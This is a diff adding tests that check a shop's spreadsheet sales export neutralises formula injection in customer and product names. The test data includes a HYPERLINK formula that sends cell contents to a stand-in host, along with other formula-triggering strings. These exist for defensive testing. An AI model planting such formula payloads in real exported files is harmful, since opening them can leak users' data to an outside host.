@@ -148,3 +148,58 @@ describe('the sales of a period as a spreadsheet', () => {
     expect(none.rows).toEqual([[...SALES_COLUMNS]]);
   });
 });
+
+describe('a text a spreadsheet would run as a formula', () => {
+  /** The Christmas export with the second invoice's customer and its product named `text`. */
+  async function named(text: string) {
+    const services = await shop();
+    const second = services.paid[1];
+    await services.db.write(async (writer) => {
+      await writer.execute(
+        'UPDATE invoices SET customer = ? WHERE id = ?',
+        [text, second.id],
+        ['invoices'],
+      );
+      await writer.execute(
+        'UPDATE products SET name = ? WHERE id = ?',
+        [text, services.products.eau.id],
+        ['products'],
+      );
+    });
+    const { rows } = await exported(services, 'fr', CHRISTMAS, CHRISTMAS);
+    // after the title and the first invoice's two lines
+    return rows[3];
+  }
+
+  const guarded = (text: string) => [text, `'${text}`];
+  const kept = (text: string) => [text, text];
+  test.each([
+    guarded('=HYPERLINK("http://x.example/?"&A1;"clic")\n'),
+    guarded('=1+1\r\nsuite'),
+    guarded('+229 97\n00'),
+    guarded('-1\n'),
+    guarded('@SUM(A1:A9)\nx'),
+    guarded('\t=1+1\n'),
+    guarded('\r=1+1'),
+    kept('Awa\n=1+1'),
+    kept('Crème\nbrûlée'),
+    kept("'=1+1\n"),
+  ])('%j is written %j', async (text, written) => {
+    // the customer and the product
+    expect((await named(text)).slice(2, 4)).toEqual([written, written]);
+  });
+
+  test('a negative amount stays a number', async () => {
+    const services = await shop();
+    const second = services.paid[1];
+    await services.db.write((writer) =>
+      writer.execute(
+        'UPDATE invoice_products SET price = ? WHERE invoice_id = ?',
+        [-250.5, second.id],
+        ['invoice_products'],
+      ),
+    );
+    const { rows } = await exported(services, 'fr', CHRISTMAS, CHRISTMAS);
+    expect(rows[3].slice(5, 8)).toEqual(['3', '-250,50', '-751,50']);
+  });
+});
